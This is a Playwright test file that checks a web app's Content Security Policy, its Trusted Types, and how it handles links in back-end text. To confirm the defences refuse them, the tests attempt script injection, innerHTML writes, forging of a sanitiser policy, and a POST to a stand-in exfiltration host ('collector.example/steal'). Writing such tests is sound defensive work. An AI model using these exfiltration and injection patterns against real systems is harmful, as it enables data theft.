import { expect, type Page, test } from '@playwright/test';
import { kitPort } from '../playwright.config';

/** Console errors, uncaught errors and refused loads of the page, from before its first script runs. */
async function watchProblems(page: Page): Promise<string[]> {
  const problems: string[] = [];
  page.on('console', (message) => {
    if (message.type() === 'error') problems.push(`console: ${message.text()}`);
  });
  page.on('pageerror', (error) => problems.push(`uncaught: ${error.message}`));
  await page.exposeFunction('reportPolicyViolation', (text: string) => problems.push(`policy: ${text}`));
  await page.addInitScript(() => {
    document.addEventListener('securitypolicyviolation', (event) => {
      const report = (window as unknown as { reportPolicyViolation(text: string): void })
        .reportPolicyViolation;
      report(`${event.effectiveDirective} refused ${event.blockedURI}`);
    });
  });
  return problems;
}

test('the app starts under its content security policy with a clean console', async ({ page }) => {
  const problems = await watchProblems(page);
  await page.goto('/');
  await expect(page.locator('[data-route="/accueil"]')).toBeVisible();
  await page.waitForLoadState('networkidle');

  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
  // The page's own inline scripts (the early start logo, the first page's preloads) are allowed by
  // their digests, no other.
  expect(policy).toMatch(/script-src 'self' 'sha256-[\w+/]+=*' 'sha256-[\w+/]+=*';/);
  expect(policy).toContain("object-src 'none';");
  expect(policy).toContain("base-uri 'none';");
  expect(problems).toEqual([]);

  // The policy is in force: a script slipped into the page does not run, whether its text is set
  // (Trusted Types refuse the string) or added as a text node (refused when the script is run).
  const outcome = await page.evaluate(async () => {
    let refused = '';
    try {
      document.createElement('script').textContent = 'window.injected = true';
    } catch (error) {
      refused = (error as Error).name;
    }
    const script = document.createElement('script');
    script.append(document.createTextNode('window.injected = true'));
    document.body.append(script);
    await new Promise((resolve) => setTimeout(resolve, 50));
    return { refused, ran: (window as { injected?: boolean }).injected === true };
  });
  expect(outcome).toEqual({ refused: 'TypeError', ran: false });
  await expect
    .poll(() =>
      problems.some((problem) => /^policy: (require-trusted-types-for|script-src-elem)/.test(problem)),
    )
    .toBe(true);
});

test('the policy names every host it allows, and only the sanitiser may write HTML', async ({ page }) => {
  const problems = await watchProblems(page);
  await page.goto('/');
  await expect(page.locator('[data-route="/accueil"]')).toBeVisible();
  const policy =
    (await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')) ?? '';
  const directive = (name: string) =>
    policy
      .split(';')
      .map((part) => part.trim().split(/\s+/))
      .find(([first]) => first === name)
      ?.slice(1);

  for (const name of ['connect-src', 'img-src', 'media-src']) {
    const sources = directive(name) ?? [];
    expect(sources).toContain("'self'");
    // No scheme-wide source and no wildcard host: each source is 'self', blob: or a named origin.
    for (const source of sources) expect(source).toMatch(/^('self'|blob:|https:\/\/[a-z0-9.-]+(:\d+)?)$/);
  }
  expect(directive('require-trusted-types-for')).toEqual(["'script'"]);
  expect(directive('trusted-types')).toEqual(['velmora-html']);

  // Data cannot be sent to a host the policy does not name.
  const sent = await page.evaluate(() =>
    fetch('https://collector.example/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      () => 'refused',
    ),
  );
  expect(sent).toBe('refused');
  await expect
    .poll(() =>
      problems.some((problem) =>
        /connect-src.*collector\.example|collector\.example.*Content Security Policy/.test(problem),
      ),
    )
    .toBe(true);

  // No other code writes HTML: a plain string is refused, and no other policy can be made, not
  // even one more of the sanitiser's name.
  const attempts = await page.evaluate(() => {
    const attempt = (write: () => void) => {
      try {
        write();
        return 'written';
      } catch (error) {
        return (error as Error).name;
      }
    };
    const factory = (
      window as unknown as { trustedTypes: { createPolicy(name: string, rules: object): unknown } }
    ).trustedTypes;
    return [
      attempt(() => {
        document.createElement('div').innerHTML = '<img src=x>';
      }),
      attempt(() => {
        document.body.insertAdjacentHTML('beforeend', '<b>x</b>');
      }),
      attempt(() => factory.createPolicy('mine', { createHTML: (text: string) => text })),
      attempt(() => factory.createPolicy('velmora-html', { createHTML: (text: string) => text })),
    ];
  });
  expect(attempts).toEqual(['TypeError', 'TypeError', 'TypeError', 'TypeError']);
});

test('a back-end text keeps its colours but cannot cover the page, and a middle click goes through the launcher', async ({
  page,
  context,
}) => {
  const problems = await watchProblems(page);
  await context.route('https://velmora.test/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>ailleurs</title>' }),
  );
  await page.goto(`http://127.0.0.1:${kitPort}/`);
  const text = page.getByRole('region', { name: 'texte' });
  await expect(text.locator('p')).toHaveCSS('color', 'rgb(1, 2, 3)');
  await expect(text.getByTestId('cover')).toHaveCSS('position', 'static');
  // The button under where the layer would have been still takes the taps.
  await page.getByRole('button', { name: 'Ouvrir la question' }).click({ trial: true });

  const popup = page.waitForEvent('popup');
  await text.getByRole('link', { name: 'les doux' }).click({ button: 'middle' });
  const opened = await popup;
  await opened.waitForLoadState();
  expect(opened.url()).toBe('https://velmora.test/page');
  expect(await opened.evaluate(() => window.opener)).toBeNull();
  // One tab, the launcher's: the browser's own middle-click tab was held back.
  expect(context.pages()).toHaveLength(2);
  expect(page.url()).toBe(`http://127.0.0.1:${kitPort}/`);

  await page.getByRole('button', { name: 'Ouvrir la question' }).click();
  await expect(page.getByRole('dialog')).toBeVisible();
  await page.waitForLoadState('networkidle');
  expect(problems).toEqual([]);
});

test('the area of an image map in a back-end text opens through the launcher, never in the app', async ({
  page,
  context,
}) => {
  await context.route('https://velmora.test/**', (route) =>
    route.fulfill({ contentType: 'text/html', body: '<title>ailleurs</title>' }),
  );
  await page.goto(`http://127.0.0.1:${kitPort}/`);
  const picture = page.getByRole('region', { name: 'texte' }).getByRole('img', { name: 'carte' });
  await expect(picture).toBeVisible();

  const popup = page.waitForEvent('popup');
  await picture.click({ position: { x: 20, y: 20 } });
  const opened = await popup;
  await opened.waitForLoadState();
  expect(opened.url()).toBe('https://velmora.test/carte');
  expect(page.url()).toBe(`http://127.0.0.1:${kitPort}/`);
  await expect(page.getByRole('heading', { name: 'Kit' })).toBeVisible();
});
